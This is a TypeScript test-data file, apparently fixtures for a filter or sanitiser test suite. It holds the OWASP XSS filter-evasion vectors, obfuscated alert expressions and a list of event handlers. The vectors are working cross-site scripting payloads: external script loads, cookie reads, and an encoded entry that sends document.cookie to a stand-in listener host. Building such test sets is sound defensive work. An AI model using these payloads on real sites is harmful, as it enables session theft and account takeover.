// The vectors of OWASP's "XSS Filter Evasion Cheat Sheet", with its list of event handlers.
//
// Source:  https://github.com/OWASP/CheatSheetSeries, file
//          cheatsheets/XSS_Filter_Evasion_Cheat_Sheet.md, commit 074dfa950ed096abbe3c515b437b1ddcfb923eb7
// Licence: Creative Commons Attribution-ShareAlike 4.0 International (CC BY-SA 4.0),
//          https://creativecommons.org/licenses/by-sa/4.0/. Attribution: the OWASP Cheat Sheet
//          Series and the cheat sheet's authors (based on RSnake's XSS Cheat Sheet; vectors credited
//          there to David Cross, Begeek, Franz Sedlmaier, Łukasz Pilorz, Dan Crowley, Rene
//          Ledosquet, Roman Ivanov, Renaud Lifchitz, Moritz Naumann, nEUrOO, Ozh, Gareth Heyes,
//          Abdullah Hussam and others). This file, as an adaptation, is shared under the same
//          licence.
// Changes: the code spans that are markup vectors are kept; prose, server-side snippets (SSI, PHP,
//          HTTP parameter pollution, WAF request examples) and plain links are left out;
//          markdown's backslash escapes (`\<`, `\>`) are removed. `normalise` in ../vectors.ts
//          rewrites the calls and addresses to this suite's markers.

export const SOURCE = 'OWASP XSS Filter Evasion Cheat Sheet (OWASP/CheatSheetSeries@074dfa95, CC BY-SA 4.0)';

/**
 * Each entry is one raw string whose exact characters matter, so unclosed tags, stray quotes and
 * odd spacing must survive edits and formatting. Watch the escape level: `jav\tascript` holds a
 * real tab, while the next entry holds the text `&#x09;`, which becomes a tab only once an HTML
 * parser decodes the attribute. Likewise `java\0script` holds a real NUL character, but
 * `alert\\x28` keeps its backslash, leaving `\x28` for a script or template parser to decode.
 * Dropping or doubling a backslash turns an entry into a different case without any type error.
 * Some entries are bare script or begin by closing an outer element, so code reading the list
 * cannot assume a leading tag.
 */
export const VECTORS: string[] = [
  '<SCRIPT SRC=https://cdn.jsdelivr.net/gh/Moksh45/host-xss.rocks/index.js></SCRIPT>',
  "javascript:/*--></title></style></textarea></script></xmp>\n<svg/onload='+/\"`/+/onmouseover=1/+/[*/[]/+alert(42);//'>",
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<a onmouseover=alert(document.cookie)>xxs link</a>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(\'xxs\')">',
  '<IMG onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0D;ascript:alert(\'XSS\');">',
  '<IMG SRC=java\0script:alert("XSS")>',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<SCRIPT/SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<<SCRIPT>alert("XSS");//<</SCRIPT>',
  '<SCRIPT SRC=http://xss.rocks/xss.js?< B >',
  '<SCRIPT SRC=//xss.rocks/.j>',
  '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  '<iframe src=http://xss.rocks/scriptlet.html <',
  "\\\";alert('XSS');//",
  "</script><script>alert('XSS');</script>",
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  '<IMG SRC=\'vbscript:msgbox("XSS")\'>',
  '<IMG SRC="livescript:[code]">',
  "<svg/onload=alert('XSS')>",
  'Set.constructor`alert\\x28document.domain\\x29',
  "<BODY ONLOAD=alert('XSS')>",
  '<BGSOUND SRC="javascript:alert(\'XSS\');">',
  '<BR SIZE="&{alert(\'XSS\')}">',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="http://xss.rocks/xss.css">',
  "<STYLE>@import'http://xss.rocks/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>',
  '<STYLE>@im\\port\'\\ja\\vasc\\ript:alert("XSS")\';</STYLE>',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  'exp/*<A STYLE=\'no\\xss:noxss("*//*");\nxss:ex/*XSS*//*/*/pression(alert("XSS"))\'>',
  '<STYLE TYPE="text/javascript">alert(\'XSS\');</STYLE>',
  '<STYLE>.XSS{background-image:url("javascript:alert(\'XSS\')");}</STYLE><A CLASS=XSS></A>',
  '<STYLE type="text/css">BODY{background:url("javascript:alert(\'XSS\')")}</STYLE>',
  '<XSS STYLE="xss:expression(alert(\'XSS\'))">',
  '<XSS STYLE="behavior: url(xss.htc);">',
  '¼script¾alert(¢XSS¢)¼/script¾',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<META HTTP-EQUIV="refresh" CONTENT="0; URL=http://;URL=javascript:alert(\'XSS\');">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029\'\\0029">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  "<!--[if gte IE 4]>\n<SCRIPT>alert('XSS');</SCRIPT>\n<![endif]-->",
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
  '<EMBED SRC="http://ha.ckers.org/xss.swf" AllowScriptAccess="always"></EMBED>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert(\'XSS\')"></B></I></XML>\n<SPAN DATASRC="#xss" DATAFLD="B" DATAFORMATAS="HTML"></SPAN>',
  '<XML SRC="xsstest.xml" ID=I></XML>\n<SPAN DATASRC=#I DATAFLD=C DATAFORMATAS=HTML></SPAN>',
  '<HTML><BODY>\n<?xml:namespace prefix="t" ns="urn:schemas-microsoft-com:time">\n<?import namespace="t" implementation="#default#time2">\n<t:set attributeName="innerHTML" to="XSS<SCRIPT DEFER>alert("XSS")</SCRIPT>">\n</BODY></HTML>',
  '<SCRIPT SRC="http://xss.rocks/xss.jpg"></SCRIPT>',
  '<!--#exec cmd="/bin/echo \'<SCR\'"--><!--#exec cmd="/bin/echo \'IPT SRC=http://xss.rocks/xss.js></SCRIPT>\'"-->',
  '<META HTTP-EQUIV="Set-Cookie" Content="USERID=<SCRIPT>alert(\'XSS\')</SCRIPT>">',
  '<HEAD><META HTTP-EQUIV="CONTENT-TYPE" CONTENT="text/html; charset=UTF-7"> </HEAD>+ADw-SCRIPT+AD4-alert(\'XSS\');+ADw-/SCRIPT+AD4-',
  '<SCRIPT a=">" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT =">" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=">" \'\' SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT "a=\'>\'" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=`>` SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=">\'>" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<A HREF="javascript:document.location=\'http://www.google.com/\'">XSS</A>',
  '<img onload="eval(atob(\'ZG9jdW1lbnQubG9jYXRpb249Imh0dHA6Ly9saXN0ZXJuSVAvIitkb2N1bWVudC5jb29raWU=\'))">',
  '<Img src = x onerror = "javascript: window.onerror = alert; throw XSS">',
  '<Video> <source onerror = "javascript: alert (XSS)">',
  '<applet code="javascript:confirm(document.cookie);">',
  '<isindex x="javascript:" onmouseover="alert(XSS)">',
  '"></SCRIPT>”>’><SCRIPT>alert(String.fromCharCode(88,83,83))</SCRIPT>',
  '"><img src="x:x" onerror="alert(XSS)">',
  '"><iframe src="javascript:alert(XSS)">',
  '<object data="javascript:alert(XSS)">',
  '<isindex type=image src=1 onerror=alert(XSS)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img  src="x:gif" onerror="window[\'al\\u0065rt\'](0)"></img>',
  '<iframe/src="data:text/html,<svg onload=alert(1)>">',
  '<meta content="&NewLine; 1 &NewLine;; JAVASCRIPT&colon; alert(1)" http-equiv="refresh"/>',
  "<svg><script xlink:href=data&colon;,window.open('https://www.google.com/')></script",
  '<meta http-equiv="refresh" content="0;url=javascript:confirm(1)">',
  '<iframe src=javascript&colon;alert&lpar;document&period;location&rpar;>',
  '<form><a href="javascript:\\u0061lert(1)">X',
  '</script><img/*%00/src="worksinchrome&colon;prompt(1)"/%00*/onerror=\'eval(src)\'>',
  '<style>//*{x:expression(alert(/xss/))}//<style></style>',
  '<img src="/" =_=" title="onerror=\'prompt(1)\'">',
  '<a aa aaa aaaa aaaaa aaaaaa aaaaaaa aaaaaaaa aaaaaaaaa aaaaaaaaaa href=j&#97v&#97script:&#97lert(1)>ClickMe',
  '<script x> alert(1) </script 1=2',
  '<form><button formaction=javascript&colon;alert(1)>CLICKME',
  '<input/onmouseover="javaSCRIPT&colon;confirm&lpar;1&rpar;"',
  '<iframe src="data:text/html,%3C%73%63%72%69%70%74%3E%61%6C%65%72%74%28%31%29%3C%2F%73%63%72%69%70%74%3E"></iframe>',
  '<OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83"><PARAM NAME="DataURL" VALUE="javascript:alert(1)"></OBJECT>',
];

/** The cheat sheet's "Filter Bypass Alert Obfuscation" expressions: script bodies for the mutator. */
export const EXPRESSIONS: string[] = [
  '(alert)(1)',
  'a=alert,a(1)',
  '[1].find(alert)',
  'top["al"+"ert"](1)',
  'top[/al/.source+/ert/.source](1)',
  'al\\u0065rt(1)',
  "top['al\\145rt'](1)",
  "top['al\\x65rt'](1)",
  'top[8680439..toString(30)](1)',
  'alert?.()',
  '`${alert``}`',
  '(alert())',
];

/** The cheat sheet's list of event handlers, in its order (FSCommand and seekSegmentTime are not attributes). */
export const EVENTS: string[] = (
  'onAbort onActivate onAfterPrint onAfterUpdate onBeforeActivate onBeforeCopy onBeforeCut ' +
  'onBeforeDeactivate onBeforeEditFocus onBeforePaste onBeforePrint onBeforeUnload onBeforeUpdate ' +
  'onBegin onBlur onBounce onCellChange onChange onClick onContextMenu onControlSelect onCopy onCut ' +
  'onDataAvailable onDataSetChanged onDataSetComplete onDblClick onDeactivate onDrag onDragEnd ' +
  'onDragLeave onDragEnter onDragOver onDragDrop onDragStart onDrop onEnd onError onErrorUpdate ' +
  'onFilterChange onFinish onFocus onFocusIn onFocusOut onHashChange onHelp onInput onKeyDown ' +
  'onKeyPress onKeyUp onLayoutComplete onLoad onLoseCapture onMediaComplete onMediaError onMessage ' +
  'onMouseDown onMouseEnter onMouseLeave onMouseMove onMouseOut onMouseOver onMouseUp onMouseWheel ' +
  'onMove onMoveEnd onMoveStart onOffline onOnline onOutOfSync onPaste onPause onPopState onProgress ' +
  'onPropertyChange onReadyStateChange onRedo onRepeat onReset onResize onResizeEnd onResizeStart ' +
  'onResume onReverse onRowsEnter onRowExit onRowDelete onRowInserted onScroll onSeek onSelect ' +
  'onSelectionChange onSelectStart onStart onStop onStorage onSyncRestored onSubmit onTimeError ' +
  'onTrackChange onUndo onUnload onURLFlip'
).split(' ');
